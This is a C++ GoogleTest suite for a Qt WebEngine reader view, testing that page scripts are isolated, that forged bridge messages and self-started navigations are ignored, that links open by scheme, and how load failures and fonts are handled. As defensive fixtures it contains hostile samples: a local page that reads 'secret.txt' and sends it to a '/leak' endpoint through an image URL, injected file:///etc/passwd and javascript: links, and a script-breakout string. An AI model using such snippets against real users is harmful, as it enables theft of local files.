#include <gtest/gtest.h>

#include <QPointer>
#include <QSignalSpy>
#include <QWebEngineLoadingInfo>
#include <QWebEngineProfile>
#include <algorithm>
#include <atomic>
#include <condition_variable>
#include <fstream>
#include <mutex>
#include <optional>

#include "LinkCatcher.h"
#include "RecordingOpener.h"
#include "ReaderWebEngineSupport.h"
#include "foundation/Logger.h"
#include "reader/PageTemplate.h"
#include "reader/ReaderPage.h"
#include "reader/ReaderPageBuilder.h"
#include "reader/ReaderProfile.h"
#include "reader/ReaderView.h"
#include "reader/ReaderViewMouseDelegate.h"
#include "support/LogCapture.h"
#include "support/LoopbackServer.h"
#include "support/SilentListener.h"
#include "support/TempDir.h"
#include "support/ui/Screenshot.h"
#include "themes/ThemeCatalogue.h"
#include "themes/ThemesManager.h"
#include "window/ProgressView.h"

namespace tallowmere {
namespace {

using test::evaluate;
using test::waitUntil;

struct Delegate : ReaderViewDelegate {
    std::vector<std::optional<std::string>> readable;
    void readerViewDidReceiveReadableArticle(const std::optional<std::string>& text) override { readable.push_back(text); }
};

struct MouseDelegate : ReaderViewMouseDelegate {
    std::vector<std::optional<std::string>> readable;
    std::vector<std::optional<std::string>> hovered;
    int fullArticle = 0;
    void readerViewDidReceiveReadableArticle(const std::optional<std::string>& text) override { readable.push_back(text); }
    void readerViewDidHoverLink(const std::optional<std::string>& link) override { hovered.push_back(link); }
    void readerViewShowFullArticle() override { ++fullArticle; }
};

const char* const kArticlePage = R"(<!DOCTYPE html><html><head><title>Quiet harbours</title></head><body>
<nav><a href="/">Home</a> | <a href="/about">About</a></nav>
<article><h1>Quiet harbours</h1>
<p>The fishing fleet left the quiet harbour before dawn, as it has done every morning for two hundred years, and the town woke to the sound of gulls over the empty moorings.</p>
<p>By noon the boats were back with their catch, and the market along the quay filled with buyers from the inland villages who had travelled since first light to bargain for the best of the day.</p>
<p>Nobody in the town could remember a season as calm as this one, and the old skippers said that the sea was resting before the winter storms that would surely come in November.</p>
</article><footer>Footer text</footer></body></html>)";

class ReaderViewTest : public ::testing::Test {
protected:
    void SetUp() override {
        server.server().Get("/article", [](const httplib::Request&, httplib::Response& res) {
            res.set_content(kArticlePage, "text/html");
        });
        server.server().Get("/forged", [](const httplib::Request&, httplib::Response& res) {
            res.set_content(
                "<html><body><p>page</p><script>"
                "var reached = [];"
                "try { tallowmere.post('readableArticle', 'forged'); reached.push('shim'); } catch (e) {}"
                "try { new QWebChannel(qt.webChannelTransport, function (c) {"
                "  c.objects.readerBridge.post('readableArticle', 'forged'); }); reached.push('channel'); } catch (e) {}"
                "document.title = 'ran:' + reached.join(',');"
                "</script></body></html>",
                "text/html");
        });
        server.server().Get("/leak", [this](const httplib::Request& req, httplib::Response& res) {
            std::lock_guard lock(mutex);
            leaks.push_back(req.get_param_value("data"));
            res.set_content("", "image/png");
        });
        server.server().Get("/navigating", [this](const httplib::Request&, httplib::Response& res) {
            // Once loaded, leaves by itself for another address, as a link and as a window.
            res.set_content("<html><body><a id='story' href='https://example.com/story'>story</a><script>"
                            "addEventListener('load', function () { setTimeout(function () {"
                            "window.open('" + server.url("/popup?data=window") + "');"
                            "location.href = '" + server.url("/landing?data=script") + "';"
                            "document.title = 'navigated'; }, 0); });"
                            "</script></body></html>",
                            "text/html");
        });
        server.server().Get("/spacing", [](const httplib::Request&, httplib::Response& res) {
            // Leaves for another address on the key that scrolls an article.
            res.set_content("<html><body><a id='story' href='https://example.com/story'>story</a><script>"
                            "addEventListener('keydown', function (e) { if (e.key !== ' ') return;"
                            "location.href = 'https://example.com/spaced'; document.title = 'spaced'; });"
                            "</script></body></html>",
                            "text/html");
        });
        server.server().Get("/slow-article", [this](const httplib::Request&, httplib::Response& res) {
            std::unique_lock lock(mutex);
            released.wait_for(lock, std::chrono::seconds(20), [this] { return release; });
            res.set_content(kArticlePage, "text/html");
        });
        server.server().Get("/flood", [](const httplib::Request&, httplib::Response& res) {
            // Throws and writes to its console without end, as a runaway script does.
            res.set_content("<html><body><p>flooding</p><script>"
                            "window.thrown = 0;"
                            "function deep() { deep(); }"
                            "setInterval(function () {"
                            "  for (var i = 0; i < 50; ++i) setTimeout(function () { ++window.thrown; deep(); }, 0);"
                            "  for (var j = 0; j < 50; ++j) console.log('line ' + j);"
                            "}, 0);"
                            "</script></body></html>",
                            "text/html");
        });
        server.server().Get("/slow", [this](const httplib::Request&, httplib::Response& res) {
            ++slowRequests;
            std::unique_lock lock(mutex);
            released.wait_for(lock, std::chrono::seconds(20), [this] { return release; });
            res.set_content("<html><body>late</body></html>", "text/html");
        });
        server.start();
        view.resize(800, 600);
        view.show();
    }
    void TearDown() override {
        {
            std::lock_guard lock(mutex);
            release = true;
        }
        released.notify_all();
    }
    QUrl url(const char* path) const { return QUrl(QString::fromStdString(server.url(path))); }
    bool loadAndWait(const std::function<void()>& start) {
        QSignalSpy spy(&view, &ReaderView::loadEnded);
        start();
        return waitUntil([&] { return spy.count() > 0; }, 30000) && spy.first().first().toBool();
    }
    std::string builtPage(const std::string& body) {
        std::string page = ReaderPageBuilder::articlePageTemplate();
        const std::size_t at = page.find("CONTENT_TEXT");
        page.replace(at, 12, body);
        return page;
    }

    QString pageText() {
        return evaluate(view.webView()->page(), "document.body ? document.body.innerText : ''").toString();
    }

    std::vector<std::string> leakedData() {
        std::lock_guard lock(mutex);
        return leaks;
    }

    test::LoopbackServer server;
    ReaderView view;
    std::mutex mutex;
    std::condition_variable released;
    bool release = false;
    std::atomic<int> slowRequests{0};
    std::vector<std::string> leaks;
};

TEST_F(ReaderViewTest, MessagesReachTheDelegateByNameWithStringBodiesOnly) {
    MouseDelegate mouse;
    view.setDelegate(&mouse);
    ASSERT_TRUE(loadAndWait([&] { view.loadHTML(builtPage("hello"), false); }));
    // Through the real channel, from our world, bodies of every type.
    for (const char* body : {"'http://example.com/x'", "5", "{a: 1}", "null", "['x']"})
        evaluate(view.webView()->page(), QStringLiteral("tallowmere.post('linksMouseover', %1)").arg(body),
                 QWebEngineScript::ApplicationWorld);
    evaluate(view.webView()->page(), "tallowmere.post('fullArticle', 7); tallowmere.post('unknown', 'x')",
             QWebEngineScript::ApplicationWorld);
    ASSERT_TRUE(waitUntil([&] { return mouse.hovered.size() == 5 && mouse.fullArticle == 1; }));
    EXPECT_EQ(mouse.hovered[0], std::optional<std::string>("http://example.com/x"));
    for (std::size_t i = 1; i < 5; ++i) EXPECT_FALSE(mouse.hovered[i]) << i;

    // A delegate without the mouse side, or none, drops those messages.
    Delegate plain;
    view.setDelegate(&plain);
    view.receiveMessage("linksMouseover", QString("http://x/"));
    view.receiveMessage("fullArticle", std::nullopt);
    view.setDelegate(nullptr);
    view.receiveMessage("linksMouseover", QString("http://x/"));
    EXPECT_EQ(mouse.hovered.size(), 5u);
    EXPECT_EQ(mouse.fullArticle, 1);
    // Readable text is taken only while a readable load is pending.
    view.setDelegate(&plain);
    view.receiveMessage("readableArticle", QString("not asked for"));
    EXPECT_TRUE(plain.readable.empty());
}

// A new profile (the web data was removed): the page shown comes again on
// it, with our scripts and their messages, and the old profile goes.
TEST_F(ReaderViewTest, ThePageShownComesAgainOnARenewedProfile) {
    MouseDelegate mouse;
    view.setDelegate(&mouse);
    ASSERT_TRUE(loadAndWait([&] { view.loadHTML(builtPage("still here"), false); }));
    QPointer<QWebEngineProfile> before = view.webView()->page()->profile();

    ASSERT_TRUE(loadAndWait([&] { ReaderProfile::shared().renew(); }));
    QWebEnginePage* page = view.webView()->page();
    EXPECT_EQ(page->profile(), ReaderProfile::shared().current());
    EXPECT_TRUE(waitUntil([&] { return before.isNull(); }));
    EXPECT_TRUE(evaluate(page, "document.body.innerText").toString().contains("still here"));
    evaluate(page, "tallowmere.post('fullArticle', 1)", QWebEngineScript::ApplicationWorld);
    EXPECT_TRUE(waitUntil([&] { return mouse.fullArticle == 1; }));
}

TEST_F(ReaderViewTest, PageScriptsDoNotRunButOursDo) {
    const std::string page = builtPage("<script>document.title='page script ran'</script><img src=x onerror=\"document.title='handler ran'\">");
    ASSERT_TRUE(loadAndWait([&] { view.loadHTML(page, false); }));
    EXPECT_EQ(view.webView()->page()->title().toStdString().find("ran"), std::string::npos);
    EXPECT_EQ(evaluate(view.webView()->page(), "typeof tallowmere", QWebEngineScript::ApplicationWorld).toString(), "object");
    EXPECT_EQ(evaluate(view.webView()->page(), "typeof tallowmere").toString(), "undefined");
}

TEST_F(ReaderViewTest, ScriptsAreReinstalledOnlyWhenTheModeChanges) {
    const int initial = view.scriptInstallCount();
    EXPECT_EQ(view.installedScriptNames(),
              QStringList({"QWebChannelJS", "LoadTagJS", "MessageShimJS", "ContextMenuHandlerJS", "EditableFocusJS", "UserLinkJS", "LinksMouseoverJS", "FullArticleJS", "iTunesJS"}));
    ASSERT_TRUE(loadAndWait([&] { view.loadHTML(builtPage("a"), false); }));
    ASSERT_TRUE(loadAndWait([&] { view.loadHTML(builtPage("b"), false); }));
    EXPECT_EQ(view.scriptInstallCount(), initial);
    Delegate delegate;
    view.setDelegate(&delegate);
    view.load(url("/article"), true, std::chrono::seconds(10));
    EXPECT_EQ(view.scriptInstallCount(), initial + 1);
    EXPECT_EQ(view.installedScriptNames(),
              QStringList({"QWebChannelJS", "LoadTagJS", "MessageShimJS", "ContextMenuHandlerJS", "EditableFocusJS", "UserLinkJS", "ReadabilityJS", "ReadableArticleJS", "iTunesJS"}));
    // The hidden readable load hands over the article's text, and stays hidden.
    ASSERT_TRUE(waitUntil([&] { return !delegate.readable.empty(); }, 30000));
    ASSERT_TRUE(delegate.readable.front());
    EXPECT_NE(delegate.readable.front()->find("two hundred years"), std::string::npos);
    EXPECT_EQ(delegate.readable.front()->find("Footer text"), std::string::npos);
    EXPECT_TRUE(view.webView()->isHidden());
    ASSERT_TRUE(loadAndWait([&] { view.loadHTML(builtPage("c"), false); }));
    EXPECT_EQ(view.scriptInstallCount(), initial + 2);
    // The built page is shown after its commit, not at once.
    EXPECT_TRUE(waitUntil([&] { return !view.webView()->isHidden(); }));
}

TEST_F(ReaderViewTest, APagesOwnScriptCannotPostReadableText) {
    MouseDelegate delegate;
    view.setDelegate(&delegate);
    ASSERT_TRUE(loadAndWait([&] { view.load(url("/forged"), false, std::chrono::seconds(10)); }));
    EXPECT_EQ(view.webView()->page()->title(), "ran:");
    // A readable load of the same page: only our extraction's text arrives.
    view.load(url("/forged"), true, std::chrono::seconds(10));
    ASSERT_TRUE(waitUntil([&] { return !delegate.readable.empty(); }, 30000));
    // Messages come in turn: once ours, posted now, is in, any earlier one is.
    evaluate(view.webView()->page(), "tallowmere.post('linksMouseover', 'http://example.com/marker')",
             QWebEngineScript::ApplicationWorld);
    ASSERT_TRUE(waitUntil([&] {
        return !delegate.hovered.empty() && delegate.hovered.back() == std::optional<std::string>("http://example.com/marker");
    }, 15000));
    ASSERT_EQ(delegate.readable.size(), 1u);
    EXPECT_NE(delegate.readable.front().value_or("forged"), "forged");
}

TEST_F(ReaderViewTest, TextPostedByAnEarlierPageIsNotTakenForTheNextLoads) {
    Delegate delegate;
    view.setDelegate(&delegate);
    view.load(url("/article"), true, std::chrono::seconds(10));
    ASSERT_TRUE(waitUntil([&] { return delegate.readable.size() == 1; }, 30000));
    // The next page is on its way; the earlier one is still shown and posts again.
    view.load(url("/slow-article"), true, std::chrono::seconds(20));
    evaluate(view.webView()->page(), "tallowmere.post('readableArticle', 'text of the earlier page')",
             QWebEngineScript::ApplicationWorld);
    {
        std::lock_guard lock(mutex);
        release = true;
    }
    released.notify_all();
    ASSERT_TRUE(waitUntil([&] { return delegate.readable.size() == 2; }, 30000));
    EXPECT_EQ(delegate.readable[1].value_or("none").find("earlier page"), std::string::npos);
    EXPECT_NE(delegate.readable[1].value_or("none").find("two hundred years"), std::string::npos)
        << delegate.readable[1].value_or("none");
}

TEST_F(ReaderViewTest, ClickedLinksOpenOutsideByScheme) {
    test::LinkCatcher catcher;
    const std::string page = builtPage(
        "<a id='web' href='https://example.com/story'>web</a><br>"
        "<a id='mail' href='mailto:editor@example.com'>mail</a><br>");
    ASSERT_TRUE(loadAndWait([&] { view.loadHTML(page, false); }));
    // Links the article text may not carry are put in by hand, as a hostile page would have them.
    evaluate(view.webView()->page(),
             "var c=document.querySelector('.content');"
             "['file:///etc/passwd','javascript:void(0)','smb://host/share','feed://example.com/rss'].forEach(function(h,i){"
             "var a=document.createElement('a');a.id='l'+i;a.href=h;a.textContent=h;c.appendChild(a);c.appendChild(document.createElement('br'));});"
             "var b=document.createElement('a');b.id='blank';b.href='http://example.org/new';b.target='_blank';b.textContent='blank';c.appendChild(b);",
             QWebEngineScript::ApplicationWorld);
    const QUrl shown = view.webView()->page()->url();
    evaluate(view.webView()->page(), "window.clicks = 0; document.addEventListener('click', function () { ++window.clicks; }, true);",
             QWebEngineScript::ApplicationWorld);
    int clicks = 0;
    for (const char* id : {"web", "mail", "l0", "l1", "l2", "l3", "blank"}) {
        ASSERT_TRUE(test::clickElement(view.webView(), id)) << id;
        // The page has taken the click before the next one.
        ++clicks;
        EXPECT_TRUE(waitUntil([&] {
            return evaluate(view.webView()->page(), "window.clicks", QWebEngineScript::ApplicationWorld).toInt() == clicks;
        })) << id;
    }
    // The last click opens a link: what the earlier ones opened came before it.
    EXPECT_TRUE(waitUntil([&] { return catcher.opened.size() >= 4 && catcher.opened.back() == "http://example.org/new"; }));
    test::drainMainThread();
    EXPECT_EQ(catcher.opened, QStringList({"https://example.com/story", "mailto:editor@example.com",
                                           "feed://example.com/rss", "http://example.org/new"}));
    EXPECT_EQ(view.webView()->page()->url(), shown);
}

TEST_F(ReaderViewTest, APagesOwnNavigationsOpenNothingOutsideButAClickDoes) {
    test::RecordingOpener& opener = test::RecordingOpener::shared();
    const QStringList before = opener.opened();
    view.load(url("/navigating"), false, std::chrono::seconds(10));
    ASSERT_TRUE(waitUntil([&] { return view.webView()->page()->title() == "navigated"; }, 30000));
    // The page stays; only the user's click goes to the desktop.
    ASSERT_TRUE(waitUntil([&] { return !view.webView()->isHidden(); }));
    ASSERT_TRUE(test::clickElementOnceTaken(view.webView(), "story"));
    ASSERT_TRUE(waitUntil([&] { return opener.opened().mid(before.size()).contains("https://example.com/story"); },
                          15000))
        << opener.opened().join(' ').toStdString();
    EXPECT_EQ(opener.opened().mid(before.size()), QStringList({"https://example.com/story"}));
    EXPECT_EQ(view.webView()->page()->url(), url("/navigating"));
}

TEST_F(ReaderViewTest, APagesNavigationOnAScrollingKeyOpensNothingOutside) {
    test::RecordingOpener& opener = test::RecordingOpener::shared();
    const QStringList before = opener.opened();
    ASSERT_TRUE(loadAndWait([&] { view.load(url("/spacing"), false, std::chrono::seconds(10)); }));
    ASSERT_TRUE(waitUntil([&] { return !view.webView()->isHidden(); }));
    view.activateWindow();
    view.webView()->setFocus();
    // Pressed again while the page, on a busy machine, has not taken the key yet.
    ASSERT_TRUE(waitUntil(
        [&] {
            if (view.webView()->page()->title() == "spaced") return true;
            QTest::keyClick(view.webView()->focusProxy(), Qt::Key_Space);
            return waitUntil([&] { return view.webView()->page()->title() == "spaced"; }, 1000);
        },
        15000));
    // A click after it still opens its link, and only that.
    ASSERT_TRUE(test::clickElement(view.webView(), "story"));
    ASSERT_TRUE(waitUntil([&] { return opener.opened().mid(before.size()).contains("https://example.com/story"); },
                          15000))
        << opener.opened().join(' ').toStdString();
    EXPECT_EQ(opener.opened().mid(before.size()), QStringList({"https://example.com/story"}))
        << opener.opened().join(' ').toStdString();
    EXPECT_EQ(view.webView()->page()->url(), url("/spacing"));
}

TEST_F(ReaderViewTest, LocalFilesAndPagesCarriedInTheirAddressAreNotShown) {
    test::TempDir folder;
    {
        std::ofstream secret(folder.path() / "secret.txt");
        secret << "local-secret";
        // Reads a file beside it and hands it to a server, as a picture's address.
        std::ofstream page(folder.path() / "page.html");
        page << "<html><body><script>var x = new XMLHttpRequest(); var text = 'unread';"
                "try { x.open('GET', 'secret.txt', false); x.send(); text = x.responseText; } catch (e) {}"
                "document.write('<img src=\"" << server.url("/leak") << "?data=' + encodeURIComponent(text) + '\">');"
                "</script></body></html>";
    }
    const QUrl file = QUrl::fromLocalFile(QString::fromStdString((folder.path() / "page.html").string()));
    const QUrl inline_(QString::fromStdString("data:text/html,<img src='" + server.url("/leak") + "?data=inline'>"));
    for (const QUrl& address : {file, inline_}) {
        QSignalSpy ended(&view, &ReaderView::loadEnded);
        view.load(address, false, std::chrono::seconds(10));
        // Shown or refused, the load ends; then a web page loads as before.
        EXPECT_TRUE(waitUntil([&] { return ended.count() > 0; }, 15000)) << address.toString().toStdString();
        EXPECT_NE(evaluate(view.webView()->page(), "location.href").toString(), address.toString(QUrl::FullyEncoded));
        EXPECT_FALSE(evaluate(view.webView()->page(), "document.documentElement.outerHTML").toString().contains("data="))
            << address.toString().toStdString();
        ASSERT_TRUE(loadAndWait([&] { view.load(url("/article"), false, std::chrono::seconds(10)); }));
        EXPECT_EQ(leakedData(), std::vector<std::string>()) << address.toString().toStdString();
    }
}

// On a busy machine the engine can report a stopped load after the page
// asked for next is already shown; when that page has the same address (the
// web mode chosen again for the article shown), the late report must neither
// hide it nor end a readable load.
TEST_F(ReaderViewTest, ALateReportOfAStoppedLoadLeavesThePageAskedForSinceShown) {
    ASSERT_TRUE(loadAndWait([&] { view.load(url("/article"), false, std::chrono::seconds(10)); }));
    std::optional<QWebEngineLoadingInfo> stopped;
    QObject::connect(view.webView()->page(), &QWebEnginePage::loadingChanged, &view,
                     [&](const QWebEngineLoadingInfo& info) {
                         if (info.status() == QWebEngineLoadingInfo::LoadStoppedStatus) stopped = info;
                     });
    // Stopped by its time-out. The engine reports a stop only for a load it
    // had started, and on a loaded machine 300 ms can pass before it starts:
    // the time-out then grows until a stop is reported.
    for (const int timeout : {300, 2000, 8000}) {
        view.load(url("/slow"), false, std::chrono::milliseconds(timeout));
        if (waitUntil([&] { return stopped.has_value(); }, timeout + 10000)) break;
    }
    ASSERT_TRUE(stopped.has_value());
    // The stopped page is not shown: the pane says it did not load.
    ASSERT_TRUE(waitUntil([&] { return pageText().contains("did not answer in time"); }, 30000));

    {
        std::lock_guard lock(mutex);
        release = true;
    }
    released.notify_all();
    ASSERT_TRUE(loadAndWait([&] { view.load(url("/slow"), false, std::chrono::seconds(10)); }));
    ASSERT_TRUE(waitUntil([&] { return !view.webView()->isHidden(); }));
    Q_EMIT view.webView()->page()->loadingChanged(*stopped);
    EXPECT_FALSE(view.webView()->isHidden());
}

TEST_F(ReaderViewTest, ProgressBarFollowsLoadsWithItsDelay) {
    ASSERT_TRUE(loadAndWait([&] { view.load(url("/article"), false, std::chrono::seconds(10)); }));
    EXPECT_TRUE(view.progressView()->isVisible());  // hidden only after the delay
    // A load started within the delay keeps the bar, for as long as the
    // page is asked for.
    const int asked = slowRequests;
    view.load(url("/slow"), false, std::chrono::seconds(10));
    ASSERT_TRUE(waitUntil([&] { return slowRequests > asked; }, 30000));
    EXPECT_TRUE(view.progressView()->isVisible());
    EXPECT_TRUE(view.isLoading());
    // The time-out stops it; the bar goes after the delay.
    view.load(url("/slow"), false, std::chrono::milliseconds(300));
    EXPECT_TRUE(waitUntil([&] { return !view.isLoading(); }, 20000));
    // The pane says the page did not load in time; that page's own load
    // brings the bar back for a moment, so it goes only after that.
    EXPECT_TRUE(waitUntil([&] { return pageText().contains("did not answer in time"); }, 30000)) << pageText().toStdString();
    EXPECT_TRUE(waitUntil([&] { return !view.progressView()->isVisible(); }, 20000));
}

TEST_F(ReaderViewTest, TopMediaValuesOfAnyTextReachTheElements) {
    ASSERT_TRUE(loadAndWait([&] { view.loadHTML(builtPage("media"), false); }));
    const std::string hostile = "https://media.example/v.mp4?a='1'&b=\"2\"\\\n</script>";
    view.setTopVideo(hostile);
    view.setTopImage(std::string("https://media.example/i.png?q='x'"));
    auto* page = view.webView()->page();
    const QString read = "var v=document.getElementById('tallowmere-top_video');"
                         "[v.getAttribute('src'), v.className, document.getElementById('tallowmere-top_image').getAttribute('src')]";
    QVariantList values = evaluate(page, read).toList();
    ASSERT_EQ(values.size(), 3);
    EXPECT_EQ(values[0].toString().toStdString(), hostile);
    EXPECT_EQ(values[1].toString(), "show");
    EXPECT_EQ(values[2].toString(), "https://media.example/i.png?q='x'");
    view.setTopVideo(std::string());
    values = evaluate(page, read).toList();
    EXPECT_EQ(values[0].toString(), "");
    EXPECT_EQ(values[1].toString(), "show");
    view.setTopVideo(std::nullopt);
    EXPECT_EQ(evaluate(page, read).toList()[1].toString(), "hide");
}

TEST_F(ReaderViewTest, ALargePageLoads) {
    std::string body;
    while (body.size() < 3 * 1024 * 1024) body += "<p>A paragraph of a very long article, repeated to make it large.</p>";
    ASSERT_TRUE(loadAndWait([&] { view.loadHTML(builtPage(body), false); }));
    EXPECT_GT(evaluate(view.webView()->page(), "document.body.innerHTML.length").toDouble(), 3.0 * 1024 * 1024);
}

// A web page that cannot be reached leaves the pane saying so, and why, as a
// server's error answer does.
TEST_F(ReaderViewTest, APageThatCannotBeReachedSaysWhyInThePane) {
    struct Case {
        const char* name;
        QUrl address;
        std::chrono::milliseconds timeout;
        const char* reason;
    };
    const std::string plainServer = server.url("/article");
    const Case cases[] = {
        {"refused", QUrl(QStringLiteral("http://127.0.0.1:%1/story").arg(test::SilentListener::closedPort())), std::chrono::seconds(30),
         "refused the connection"},
        // A secure connection to a server that speaks plain HTTP.
        {"tls", QUrl(QString::fromStdString("https" + plainServer.substr(4))), std::chrono::seconds(30),
         "secure connection"},
        {"timeout", url("/slow"), std::chrono::milliseconds(300), "did not answer in time"},
    };
    for (const Case& c : cases) {
        // A page shown before, so that the failure has something to replace.
        ASSERT_TRUE(loadAndWait([&] { view.load(url("/article"), false, std::chrono::seconds(30)); })) << c.name;
        view.load(c.address, false, c.timeout);
        EXPECT_TRUE(waitUntil([&] {
            const QString text = pageText();
            return text.contains("could not be loaded") && text.contains(c.reason);
        }, 30000)) << c.name << ": " << pageText().toStdString();
        EXPECT_TRUE(pageText().contains(c.address.toDisplayString())) << c.name;
        EXPECT_TRUE(waitUntil([&] { return view.webView()->isVisible(); })) << c.name;
        if (std::string(c.name) == "refused") {
            const test::Screenshot shot = test::Screenshot::once(&view, "reader_unreachable_page",
                                                                 [](const test::Screenshot& taken) {
                                                                     return taken.countNear(QRect(0, 0, 400, 200), Qt::white, 40) < 400 * 200;
                                                                 });
            EXPECT_TRUE(shot.saved());
        }
    }
}

// A runaway script's console goes to the log only in part, and another page
// asked for replaces it all the same.
TEST_F(ReaderViewTest, ARunawayPagesConsoleIsCutAndTheNextPageReplacesIt) {
    static std::atomic<int> engineLines{0};
    const QtMessageHandler previous = qInstallMessageHandler([](QtMsgType, const QMessageLogContext& context, const QString&) {
        if (context.category && std::string_view(context.category) == "js") ++engineLines;
    });
    test::LogCapture log;
    view.load(url("/flood"), false, std::chrono::seconds(30));
    auto* page = static_cast<ReaderPage*>(view.webView()->page());
    EXPECT_TRUE(waitUntil([&] { return page->consoleMessageCount() > 5000; }, 60000)) << page->consoleMessageCount();
    EXPECT_GT(evaluate(page, "window.thrown").toInt(), 100);

    // Another article is chosen while the script runs.
    view.loadHTML(builtPage("the next article"), false);
    EXPECT_TRUE(waitUntil([&] { return pageText().contains("the next article"); }, 30000)) << pageText().toStdString();
    EXPECT_TRUE(waitUntil([&] { return view.webView()->isVisible(); }));
    qInstallMessageHandler(previous);

    EXPECT_EQ(engineLines.load(), 0);
    const auto lines = log.lines();
    const auto consoleLines = std::count_if(lines.begin(), lines.end(), [](const std::string& line) {
        return line.find("console") != std::string::npos;
    });
    // A few lines for each page asked for: the runaway one's, and those of
    // its messages still on their way when the next page was asked for.
    EXPECT_LE(consoleLines, 2 * (ReaderPage::mostConsoleMessagesLogged + 1));
    EXPECT_GE(consoleLines, 1);
}

// Every theme's page gets its fonts: none is refused by the engine.
TEST_F(ReaderViewTest, EveryThemesFontsLoadInItsPage) {
    auto* page = static_cast<ReaderPage*>(view.webView()->page());
    QStringList messages;
    QObject::connect(page, &ReaderPage::consoleMessageReceived, &view,
                     [&](auto, const QString& message) { messages << message; });
    for (int raw = 0; raw <= 7; ++raw) {
        const ThemePointer theme = ThemeCatalogue::theme(static_cast<ThemeType>(raw));
        const ReaderPageBuilder::ArticleValues article{"Harbour Gazette", graph::Date{1'700'000'000}, "The keeper of the light",
                                                       "A. Reporter", "The lighthouse keeper climbed the stairs.", {}, {}};
        const std::string html =
            PageTemplate::fill(ReaderPageBuilder::articlePageTemplate(),
                               ReaderPageBuilder::values(*theme, article, true, false, "Show Full Article"));
        messages.clear();
        ASSERT_TRUE(loadAndWait([&] { view.loadHTML(html, false); })) << theme->name();
        ASSERT_EQ(view.webView()->page(), page);
        // Every face the page uses has been fetched and read, or refused.
        const QString settled = "document.fonts.status === 'loaded' && "
                                "Array.from(document.fonts).every(function (f) { return f.status !== 'loading'; })";
        EXPECT_TRUE(waitUntil([&] { return evaluate(page, settled).toBool(); }, 30000)) << theme->name();
        const QString failed = evaluate(page, "Array.from(document.fonts).filter(function (f) {"
                                              "return f.status === 'error'; }).map(function (f) { return f.family; }).join(',')")
                                   .toString();
        EXPECT_EQ(failed.toStdString(), "") << theme->name();
        // The title's face itself is there, not a stand-in.
        const QString titleFace = QString::fromStdString(theme->fonts().readerTitle.name);
        EXPECT_TRUE(evaluate(page, QStringLiteral("Array.from(document.fonts).some(function (f) {"
                                                  "return f.family.replace(/[\"']/g, '') === '%1' && f.status === 'loaded'; })")
                                       .arg(titleFace))
                        .toBool())
            << theme->name() << " " << titleFace.toStdString();
        test::drainMainThread();
        for (const QString& message : messages) {
            EXPECT_FALSE(message.contains("font", Qt::CaseInsensitive) || message.contains("OTS"))
                << theme->name() << ": " << message.toStdString();
        }
    }
}

}  // namespace
}  // namespace tallowmere
